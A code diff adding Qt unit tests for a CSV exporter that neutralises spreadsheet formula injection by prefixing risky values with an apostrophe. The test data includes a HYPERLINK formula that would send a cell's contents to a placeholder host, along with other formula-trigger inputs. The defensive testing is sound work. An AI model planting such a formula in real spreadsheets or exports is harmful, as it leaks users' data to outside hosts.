@@ -41,11 +41,63 @@ private slots:
                                          << "\"uno dos\r tres\"";
         QTest::newRow("vacío") << ""
                                << "\"\"";
+        QTest::newRow("fórmula") << "=HYPERLINK(\"http://x?d=\"&D2;\"a\")"
+                                 << "\"'=HYPERLINK(\"\"http://x?d=\"\"&D2;\"\"a\"\")\"";
     }
     void campo() {
         QFETCH(QString, valor);
         QFETCH(QString, campo);
         QCOMPARE(campoCsv(valor), campo);
+    }
+
+    // What a spreadsheet would run as a formula gets the apostrophe; numbers and ordinary texts
+    // keep their characters.
+    void formula_data() {
+        QTest::addColumn<QString>("valor");
+        QTest::addColumn<bool>("apostrofo");
+        QTest::newRow("igual") << "=1+1" << true;
+        QTest::newRow("suma de celdas") << "+A1" << true;
+        QTest::newRow("teléfono con prefijo") << "+34 600 111 222" << true;
+        QTest::newRow("resta") << "-2+3" << true;
+        QTest::newRow("guion") << "- sin datos" << true;
+        QTest::newRow("arroba") << "@SUM(A1)" << true;
+        QTest::newRow("tabulador") << "\t=1" << true;
+        QTest::newRow("retorno de carro") << "\r=1" << true;
+        QTest::newRow("solo el signo") << "-" << true;
+        QTest::newRow("negativo") << "-12" << false;
+        QTest::newRow("negativo decimal coma") << "-12,5" << false;
+        QTest::newRow("negativo decimal punto") << "-12.5" << false;
+        QTest::newRow("positivo con signo") << "+3" << false;
+        QTest::newRow("prefijo sin blancos") << "+34600111222" << false;
+        QTest::newRow("signo y miles") << "-1.234,5" << true;
+        QTest::newRow("igual en medio") << "a=b" << false;
+        QTest::newRow("arroba en medio") << "ana@correo.es" << false;
+        QTest::newRow("ceros delante") << "08001" << false;
+        QTest::newRow("vacío") << "" << false;
+        QTest::newRow("blanco delante") << " =1" << false;
+    }
+    void formula() {
+        QFETCH(QString, valor);
+        QFETCH(bool, apostrofo);
+        QCOMPARE(pareceFormula(valor), apostrofo);
+        QString citado = valor;
+        citado.replace(QLatin1Char('\n'), QLatin1Char(' '));
+        QCOMPARE(campoCsv(valor), QStringLiteral("\"%1%2\"").arg(apostrofo ? "'" : "", citado));
+    }
+
+    // A name that arrived from another PC as a live link stays text in the policies file too.
+    void formulaEnElFicheroDeSeguros() {
+        EntornoPrueba e;
+        Almacen& a = Almacen::yo();
+        const RegistroPtr c = a.guardar(
+            "cliente", json::object{{"nombre", "=HYPERLINK(\"http://x\")"}, {"telefono", "+34 600 111 222"}});
+        a.guardar("poliza", json::object{{"clienteId", aJ(c->id)}, {"prima", "-12,5"}, {"numero", "@1"}});
+        const QByteArray clientes = csvClientes();
+        QVERIFY(clientes.contains("\"'=HYPERLINK(\"\"http://x\"\")\";\"\";\"\";\"\";\"'+34 600 111 222\""));
+        const QByteArray seguros = csvSeguros(QDate(2025, 3, 7));
+        QVERIFY(seguros.contains("\"'=HYPERLINK(\"\"http://x\"\")\""));
+        QVERIFY(seguros.contains("\"'@1\""));
+        QVERIFY(seguros.contains("\"-12,5\""));
     }
 
     void almacenVacio() {
